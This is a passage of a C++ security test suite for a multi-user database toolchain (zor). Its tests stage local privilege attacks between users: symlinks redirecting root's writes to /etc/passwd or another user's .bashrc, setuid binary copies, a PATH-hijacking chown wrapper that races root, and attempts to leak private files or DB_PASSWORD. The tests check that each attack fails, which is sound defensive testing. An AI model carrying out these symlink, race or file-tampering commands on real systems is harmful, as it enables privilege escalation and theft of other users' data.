    client.send(struct.pack('>hhh', operation == 1, 0, len(answer)) + answer)
END
true)");
        site().wait_until_true("[ -e ../ready ]");
        EXPECT_HOLDS(site().run("nsenter -n -t " + there +
                                " setpriv --reuid carl --regid books --clear-groups sh ../profile carl "
                                "'ZORSERVER=10.9.0.1 zorspl -b 0 slips' 2>&1; true"),
                     "SERVER READ");
        EXPECT_EQ(text_of(site().directory / "../home/carl/.profile"), "right\n");
        site().wait_until_true("! ss -ltn | grep -q 6996");
    }
}

TEST_F(rights, an_operator_can_type_what_the_handbook_prints_in_a_folder_of_others) {
    const std::string bashrc = "alias ll=ls\n", shows = "\ncat ~/.bashrc";
    site().as("carl", "echo 'alias ll=ls' > ~/.bashrc; rm -f notes.*; cp .zor_db ~/kept");
    const auto lay_links = [](const std::string& names) {
        site().as("ann", "for name in " + names + "; do ln -sf ~carl/.bashrc $name; done");
    };

    lay_links(".zor_db ../log/books");
    EXPECT_EQ(carl_types("transaction_log.md", "set -C", shows), bashrc);
    site().as("carl", "rm .zor_db ../log/books");
    EXPECT_EQ(carl_types("transaction_log.md", "set -C", "\ncmp .zor_db ~/kept && stat -c %a ../log/books"),
              "660\n");

    site().as("carl", "mkdir ~/repair; cat > ~/repair/new_prices.spl << END" +
                          site().handbook_commands("recovery.md", "FIELD article") + "END");
    lay_links(".zor_db");
    EXPECT_HOLDS(carl_types("recovery.md", "cd ~/repair", shows), bashrc);
    site().as("carl", "cp --remove-destination ~/kept .zor_db");
    EXPECT_HOLDS(carl_types("recovery.md", "cd ~/repair", "; stat -c '%a %n' . prices.dat"),
                 "2770 .\n660 prices.dat\n");
    site().as("carl", "rm -r prices.* ~/repair; : > ../log/books");
}

// Typed without care, but with the mount that the handbook asks for.
TEST_F(rights, no_link_among_the_data_leads_root_or_an_operator_elsewhere) {
    const std::string bashrc = "alias ll=ls\n", before = site().run("stat -c '%U %a %s' /etc/passwd");
    EXPECT_EQ(site().run(site().handbook_commands("installing.md", "for folder in") + "echo $?"), "0\n");
    site().as("carl", "echo 'alias ll=ls' > ~/.bashrc; rm -f notes.*");
    site().as("ann", "ln -s /etc led; ln -s /etc/passwd led.txt; ln -s ~carl/.bashrc led.csv");
    for (const char* name : {"led.txt", "led/passwd"})
        for (const std::string line :
             {"chown ann ", "chmod 666 ", "echo ann >> ", "cp .zor_db ", "truncate -s 0 "})
            site().run('(' + line + name + ") 2> ../said; true");
    EXPECT_EQ(site().run("stat -c '%U %a %s' /etc/passwd"), before);
    EXPECT_EQ(site().as("carl", "(cp .zor_db led.csv; echo ann > led.csv) 2> ~/out; cat ~/.bashrc"), bashrc);
    site().as("bob", "cp /usr/bin/id led.bob; chmod 4755 led.bob");
    EXPECT_EQ(site().as("ann", "./led.bob -un"), "ann\n") << "nor does a program lead to its owner's rights";
    site().as("bob", "ln -s $PWD ../diary/led");
    site().run("chmod go= ../diary/*/ 2> ../said; rm ../diary/led");
    EXPECT_EQ(site().run("stat -c %a ."), "2770\n");
    // Programs do without links.
    EXPECT_HOLDS(site().as("ann", "zorspl -b 0 noted; zorspl -b 0 read_notes"), open_door);
    site().run(
        "rm led led.* notes.*; cd /; umount -l \"$TALVEN\"/batch \"$TALVEN\"/diary \"$TALVEN\"/news "
        "\"$TALVEN\" /var/mail");
}

TEST_F(rights, root_restores_to_each_what_was_his_and_nothing_that_a_colleague_has_laid_there) {
    const std::string notes = R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE ")",
                      rest = R"(" RECORD words END-RECORD KEY words
        PROCEDURE main PARAMETERS word PIC X(21)
          OPEN notes CREATE PERMANENT
          SET words = word
          INSERT notes
        END-PROCEDURE)";
    for (const std::string name : {"shared", "hers", "last/bills", "2027/bills"})
        site().write_file("../programs/add_" + name.substr(0, 4) + ".spl", notes + name + rest);
    const std::string bashrc = "alias ll=ls\n", whole = "status 0";
    site().write_file("../programs/half.spl", R"(
        OBJECT shared TYPE ISAM FILE "shared" RECORD words PIC X(21) END-RECORD KEY words
        PROCEDURE main
          TRANSACTION BEGIN
          SET words = "half"
          INSERT shared
          ACCEPT words @ 3,10 TITLE "Waiting"
        END-PROCEDURE)");
    site().as("carl", R"(echo 'alias ll=ls' > ~/.bashrc; : > ../log/books; rm -f notes.*
        cd ../programs; zorcmp -ln half || exit; for name in shar hers last 2027; do zorcmp -ln add_$name || exit; done)");
    // A folder of the database is one itself, with the same log.
    site().as("carl",
              "zorspl -b 0 add_shar first; mkdir -m 2770 last; cp .zor_db last; "
              "zorspl -b 0 add_last first");
    site().as(
        "ann",
        "zorspl -b 0 add_hers first; mkdir -m 2750 letters; echo mine > letters/text; chmod 600 letters/*");
    site().as("bob", R"(cp /bin/true sh.dat; chmod 6775 sh.dat; mkfifo pipe.dat; ln -s ~carl/.bashrc x.dat
        mkdir sub; ln -s ~carl/.bashrc sub/.zor_db; ln -s ~carl sub/home; truncate -s 1T long.dat)");
    site().as("carl", "touch plans moved");
    const std::string lists =
        R"(find . ! -name '*.lok' ! -name 'zorroll.log*' -printf '%p %u %g %m %y %l\n' | sort)";
    const std::string rights_before = site().run(lists);

    const char* const takes_copy = "cd /srv/firm/data && [";
    // Neither a pipe nor another log in place of the settings gives a copy, or keeps root waiting; nor does
    // anything look like one.
    for (const char* settings : {"mkfifo -m 660 .zor_db", "echo logfile=$HOME/log > .zor_db; : > ~/log",
                                 "ln -s kept .zor_db; touch .end"}) {
        site().as("bob", "mv .zor_db kept; " + std::string(settings));
        EXPECT_HOLDS(root_types(takes_copy), "status 1") << settings;
        site().as("bob", "rm -f .zor_db .end; mv kept .zor_db");
    }
    // An open transaction is no hindrance: anybody can forge one for good.
    {
        terminal ann = site().at_terminal("ann", "zorspl half");
        ann.wait_for("Waiting");
        const std::string said = root_types(takes_copy);
        EXPECT_HOLDS(said, "transaction is open");
        EXPECT_HOLDS(said, whole);
        // The copy before had a file that somebody has hidden since.
        site().run("cd ../backup; touch gone 2000-01-01.end; tar -cf 2000-01-01.tar ./gone; rm gone");
        EXPECT_HOLDS(root_types("cd /srv/backup; set"), "< ./gone\n");
        site().run("rm ../backup/2000-01-01.*");
        kill(ann.process(), SIGKILL);
        ann.wait_for_end();
    }
    EXPECT_HOLDS(site().run("zorroll -c"), "1 uncommitted transaction rolled back");

    site().as("carl", "zorspl -b 0 add_shar second; zorspl -b 0 add_last second; chmod 600 plans; rm moved");
    site().as("ann", "zorspl -b 0 add_hers second; mkdir -m 2770 2027; zorspl -b 0 add_2027 new");
    const std::string records = "cat shared.dat hers.dat last/bills.dat 2027/bills.dat | tr -d '\\0'",
                      records_before = site().run(records);
    {
        terminal ann = site().at_terminal("ann", "zorspl waits");
        ann.wait_for("Waiting");
        EXPECT_HOLDS(root_types("cd /srv/firm && mv"), "/proc/" + std::to_string(ann.process()) + "/cwd");
        EXPECT_HOLDS(root_types(takes_copy), "status 1") << "nor is there a backup meanwhile";
        kill(ann.process(), SIGKILL);
        ann.wait_for_end();
    }
    // Earlier tests have left programs there, too.
    site().wait_until_true(
        R"(cd "$TALVEN"; left=$(find /proc/[0-9]*/cwd -lname "$PWD/data.old*" | cut -d/ -f3)
        [ ! "$left" ] || { kill -9 $left; false; })");
    EXPECT_HOLDS(root_types("umask 007; cd /srv/firm"), whole);
    EXPECT_EQ(site().run("cd ../data; stat -c '%U %a' .; grep -c locked .zor_db"), "carl 2700\n1\n");
    const std::string changed = root_types("rights() {");
    for (const char* file :
         {"< -rw-------/carl/books/plans", "/books/moved", "< -rw-rw----/ann/books/2027/bills.dat"})
        EXPECT_HOLDS(changed, file);
    EXPECT_EQ(changed.find("hers.dat"), changed.npos) << changed;
    EXPECT_HOLDS(root_types("cd /srv/firm/data && find"), whole);
    EXPECT_EQ(site().run("cd ../data; " + records), records_before);
    EXPECT_EQ(site().run("cd ../data; rm -r 2027; " + lists), rights_before);
    EXPECT_EQ(site().as("carl", "cat ~/.bashrc; ls -A ~ | grep -c zor_db; true"), bashrc + "0\n");
    const std::string puts_log_away = "cd /srv/firm/log && [", log = site().directory / "../log/books";
    site().as("ann", "mkdir ../log/books.2026");
    EXPECT_HOLDS(root_types(puts_log_away), "status 1");
    site().run("rmdir ../log/books.2026");
    {
        const file_descriptor old_log(open(log.c_str(), O_RDONLY | O_CLOEXEC));
        EXPECT_HOLDS(root_types(puts_log_away),
                     "/proc/" + std::to_string(getpid()) + "/fd/" + std::to_string(old_log.get()));
    }
    site().run(
        "cd \"$TALVEN\"; mv log/books.2026 log/books; rm -r data.2* backup; cd data; rm -r sh.dat pipe.dat "
        "x.dat long.dat sub last letters plans moved shared.* "
        "hers.*");
    site().as("carl", ": > ../log/books");
}

TEST_F(rights, who_has_left_works_on_by_no_program) {
    std::string locks_out = site().handbook_commands("installing.md", "usermod -L");
    for (const auto& [of_handbook, here] :
         {std::pair{"usermod[^;]*;", ""}, {"echo.*", ""}, {"eve", "bob"}, {"find /", "find ."}})
        locks_out = std::regex_replace(locks_out, std::regex(of_handbook), here);
    site().as("bob", "cp /usr/bin/id hers; chmod 6755 hers");
    // Ann keeps the program open, and runs another one of his that he can't end.
    site().write_file("leaves", R"(exec 2> /dev/null
        python3 - << 'END' &
import os, pwd, time
ann, bob = (pwd.getpwnam(name).pw_uid for name in ('ann', 'bob'))
os.setgid(pwd.getpwnam('ann').pw_gid)
os.setresuid(ann, bob, ann)
open('stays', 'w')
time.sleep(1000)
END
        for try in $(seq 600); do [ -e stays ] && break; sleep 0.1; done
        exec 9< hers
        says() {)" + locks_out + R"(}
        says | sort; wait; says; pgrep -u bob
        setpriv --reuid ann --regid books --clear-groups /proc/self/fd/9 -un)");
    EXPECT_EQ(site().run("unshare --pid --fork --mount-proc sh leaves; rm -f hers leaves stays"),
              "./hers\nann\n");
}

// A colleague exchanges a folder, and a file in it, as soon as root has found them.
TEST_F(rights, what_a_user_leaves_behind_gives_nobody_a_file_of_others) {
    site().as("bob", "mkdir leaves; touch leaves/shadow leaves/taken; ln -s ~carl/.profile leaves/link");
    site().as("ann", "touch leaves/hers");
    site().run(R"(mkdir ../own ../first; touch ../own/shadow; cat > ../first/chown << 'END'
#!/bin/sh
[ ! -e hers ] || mv hers taken
(cd "$TALVEN/data"; [ -L leaves ] || { mv leaves left; ln -s ../own leaves; })
exec /usr/bin/chown "$@"
END
        chmod 755 ../first/chown)");
    std::string gives = site().handbook_commands("installing.md", "find /srv/firm -user carl");
    for (const auto& [of_handbook, here] :
         {std::pair{"find [^ ]*", "find ."}, {"carl", "bob"}, {"dora", "carl"}})
        gives = std::regex_replace(gives, std::regex(of_handbook), here);
    site().run("PATH=$(realpath ../first):$PATH" + gives + gives + "true");
    EXPECT_EQ(site().run("stat -c '%U %n' ../own/shadow left/*; rm -r ../own ../first left leaves"),
              "root ../own/shadow\nbob left/link\ncarl left/shadow\nann left/taken\n");
}

TEST_F(rights, a_new_user_gets_no_folder_that_another_has_made) {
    const std::string registers = site().handbook_commands("installing.md", "for user in carl ann") +
                                  "stat -c '%U %a' ../diary/[ac]* ../lib";
    site().run("rm -rf ../diary/ann ../diary/carl");
    site().as("bob", "mkdir ../diary/ann; ln -s ../lib ../diary/carl");
    EXPECT_HOLDS(site().run(registers), "bob 770\nbob 777\nroot 755\n");
    site().run("rm -r ../diary/ann ../diary/carl");
    EXPECT_HOLDS(site().run(registers), "ann 700\ncarl 700\nroot 755\n");
}

TEST_F(rights, a_private_file_in_place_of_the_settings_of_a_database_is_shown_to_nobody) {
    site().as("carl", "cp .zor_db ~/kept; umask 077; echo earns4711 | tee ~/wages > wages");
    for (const char* exchange :
         {"ln -sf ~carl/wages .zor_db", "mv -f wages .zor_db", "rm .zor_db; mkfifo -m 666 .zor_db"}) {
        SCOPED_TRACE(exchange);
        site().as("ann", exchange);
        // As messages of a service, these would stand in lib/error.log.
        const std::string told = site().as("carl", "timeout 60 zorspl -b 0 noted 2>&1; true");
        EXPECT_HOLDS(told, ".zor_db");
        EXPECT_EQ(told.find("earns"), told.npos) << told;
    }
    site().as("carl", "rm .zor_db; mv ~/kept .zor_db");
}

TEST_F(rights, keys_stand_in_the_common_log_if_all_who_read_it_may_read_the_file) {
    site().write_file("../programs/twice.spl", R"(
        FIELD words PIC X(21)
        OBJECT notes TYPE ISAM FILE "notes" RECORD words END-RECORD KEY words UNIQUE
        PROCEDURE main PARAMETERS given PIC X(9)
          OPEN notes CREATE SET words = "earns4711" INSERT notes INSERT notes END-PROCEDURE)");
    site().as("carl", "cd ../programs && zorcmp -ln twice");
    const struct {
        const char *log, *data, *logged;
    } cases[] = {{"666", "077", "0\n"}, {"666", "007", "0\n"}, {"662", "077", "0\n"}, {"662", "007", "1\n"}};
    for (const auto& [log, data, logged] : cases) {
        SCOPED_TRACE(std::string(log) + ' ' + data);
        site().run("cd ../lib && : > error.log && chgrp books error.log && chmod " + std::string(log) +
                   " error.log");
        EXPECT_HOLDS(site().as("carl", "rm -f notes.*; umask " + std::string(data) +
                                           "; zorspl -b 0 twice paid4711 2>&1; true"),
                     "earns4711");
        EXPECT_EQ(site().as("ann", "grep -c '[sd]4711' ../lib/error.log; true"), logged);
    }
    site().run("cd ../lib && : > error.log && chmod 666 error.log");
    EXPECT_HOLDS(site().as("carl", "zorspl -b 0 twice 'too long: 4711' 2>&1; true"), "too long: 4711");
    EXPECT_EQ(site().as("ann", "grep given ../lib/error.log"), "Value out of range for field: given\n");
    site().write_file("../programs/outside.spl", R"(
        FIELD sums PIC 9 OCCURS 2
        PROCEDURE main PARAMETERS wage PIC 9(4) SET sums[wage] = 1 END-PROCEDURE)");
    EXPECT_HOLDS(
        site().as("carl", "(cd ../programs; zorcmp -ln outside); zorspl -b 0 outside 4711 2>&1; true"),
        "SUBSCRIPTED VALUE: 4711");
    EXPECT_EQ(site().as("ann", "grep -c 4711 ../lib/error.log; true"), "0\n");
    site().run("rm notes.*");
}

// With a group that he shares with the others, his umask opens his files to them, but not the way there.
TEST_F(rights, a_source_in_a_closed_home_includes_private_files) {
    const std::string compile = R"(; umask 007; mkdir ~/src; cd ~/src; echo 'FIELD words PIC X(4)' > words.inc
        chmod 600 words.inc; echo '#include "words.inc"' > said.spl; echo 'PROCEDURE main END-PROCEDURE' >> said.spl
        zorcmp -ln said; cd; rm -r src)";
    EXPECT_HOLDS(site().as("carl", "chmod 700 ~" + compile), "No errors found");
    EXPECT_HOLDS(site().as("carl", "chmod 750 ~" + compile), "closed to others");
    site().as("carl", "chmod 711 ~");
    // But none whose name can be another one's.
    EXPECT_HOLDS(site().as("carl", R"(umask 077; echo earns4711 > words.inc
        echo "#include \"$PWD/words.inc\"" > ~/said.spl; zorcmp -ln ~/said; rm words.inc ~/said.*)"),
                 "closed to others");
}

TEST_F(rights, what_a_colleague_has_written_shows_him_nothing_of_who_uses_it) {
    site().as("carl", R"(rm -f ../programs/own*; zordict create ../programs/own
        zordict load ../programs/own ../programs/noted.op6; zorspl -b 0 noted
        chmod 711 ~; umask 077; echo earns4711 > ~/wages
        printf 'select words from notes\nformat is csv\n' > ~/Sales.enq)");
    site().as("ann", R"(mkdir asked; touch Sextract Spreproc Sales.prn; chmod 666 S*
        echo '#include "../../home/carl/wages"' > asked/any.spl
        echo 'select words secret = get-env("DB_PASSWORD") from notes' > asked/any.enq
        ln -s ~carl/wages asked/page)");
    const std::string enquires = "export ZORDICT=$TALVEN/programs/own DB_PASSWORD=earns4711; zorsql ";
    const std::pair<std::string, std::string> cases[] = {
        {"zorcmp -ln asked/any", "Can't open include file"},
        {"pclconv asked/page", "errno=13"},
        {"pagetext -t asked/page asked/text; cat asked/text", "Can't open asked/page"},
        {enquires + "-l $PWD/asked/any", open_door},
        {enquires + "-b -x $PWD/asked/any", "Recognised"},
        {enquires + "-b -f Sales $PWD/asked/any",
         "Can't find query specification"},  // in place of a queued copy
        {"umask 077; " + enquires + "-b ~/Sales; cat Sales.prn", open_door}};
    for (const auto& [command, expected] : cases) {
        const std::string told = site().as("carl", command + " 2>&1; cat Sextract");
        EXPECT_HOLDS(told, expected);
        EXPECT_EQ(told.find("earns"), told.npos) << told;
        EXPECT_EQ(site().as("ann", "cat asked/* S* 2> ~/out | grep -ac -e earns -e root:: -e '^# 1'; true"),
                  "0\n");
    }
    // Nor does the list's generator, whose messages show words of his text.
    EXPECT_HOLDS(
        site().as(
            "carl",
            "printf 'select words from notes\\nformat is lst\\nearns4711' > her.enq; chmod 600 her.enq; " +
                std::string(enquires) + "-b $PWD/her 2>&1; cat her.err"),
        "earns4711");
    EXPECT_EQ(site().as("ann", "cat her.err 2> ~/out; rm -f her.*"), "");
    EXPECT_HOLDS(
        site().as("carl", "cat Sextract; rm -r asked Sextract Spreproc Sales.prn ../programs/own* notes.*"),
        open_door);
}

TEST_F(rights, what_a_colleague_keeps_beside_the_data_asks_nobody_anything) {
    // Nor does it run where no PATH is set.
    site().write_file("../programs/tells_date.spl", R"(PROCEDURE main COMMAND "date" END-PROCEDURE)");
    site().as("ann", "printf '#!/bin/sh\\necho hers > ran\\n' > date; chmod 755 date");
    site().as("carl", "cd ../programs; zorcmp -ln tells_date");
    site().as("carl", "env -u PATH $TALVEN/bin/zorspl -b 0 tells_date; rm date; ! test -e ran");

    site().as("ann", "umask 077; echo 'select words from notes' > anns.enq");
    site().run("mkdir -p ../batch; touch ../batch/LOCK_A; chown ann ../batch/LOCK_A");
    site().as("carl", R"(zorspl -b 0 noted; zordict create ../programs/own
        zordict load ../programs/own ../programs/noted.op6; echo 'select words from notes' > carls.enq)");
    terminal builder = site().at_terminal("carl", "ZORDICT=../programs/own zorenq");
    builder.wait_for("carls.enq");
    EXPECT_EQ(builder.find("anns.enq").row, -1);
    builder.hang_up();
    builder.wait_for_end();
    terminal runner = site().at_terminal("carl", "ZORDICT=../programs/own zorsql ./carls");
    runner.wait_for("View or Spool?");
    runner.hang_up();
    runner.wait_for_end();
    // Nor does her enquiry get his private file by the queue, whose copy of it is his.
    site().run("chown root ../batch/LOCK_A");
    site().as("ann", "echo 'select words from notes format is csv' > hers.enq; chmod 644 hers.enq");
    site().as("carl", "mkdir -m 700 ~/closed; echo work > ~/closed/hers.prn");
    terminal queues = site().at_terminal(
        "carl", "ZORDICT=$TALVEN/programs/own sh -c 'data=$PWD; cd ~/closed; zorsql $data/hers'");
    queues.wait_for("others may have written");
    queues.hang_up();
    queues.wait_for_end();
    // What she may change when it is queued can be another file when the job runs.
    site().as("ann", "echo 'delete from notes' > hers.enq");
    terminal later = site().at_terminal("carl", "ZORDICT=$TALVEN/programs/own zorsql ./hers");
    later.wait_for("this will DELETE");
    later.type("\r");
    later.wait_for("continue");
    later.type("y");
    later.wait_for("Batch queue to place");
    later.type("\r\r\r");
    later.wait_for("on batch queue 0");
    later.hang_up();
    later.wait_for_end();
    site().as("carl", "chmod 600 notes.*");
    site().run(": > /var/mail/carl; rm ../batch/LOCK_A; zorbatch -d");
    site().wait_until_true("grep -q '^Subject: ' /var/mail/carl");
    site().run("zorbatch -s");
    EXPECT_HOLDS(site().as("carl", "cat $MAIL; : > $MAIL"), "who have no right to 'notes'");
    EXPECT_HOLDS(site().as("carl", "zorspl -b 0 read_notes 2>&1"), open_door);
    site().as("carl", "rm -r ~/closed");
    site().run("rm anns.enq carls.enq hers.* notes.* ../programs/own*");
}
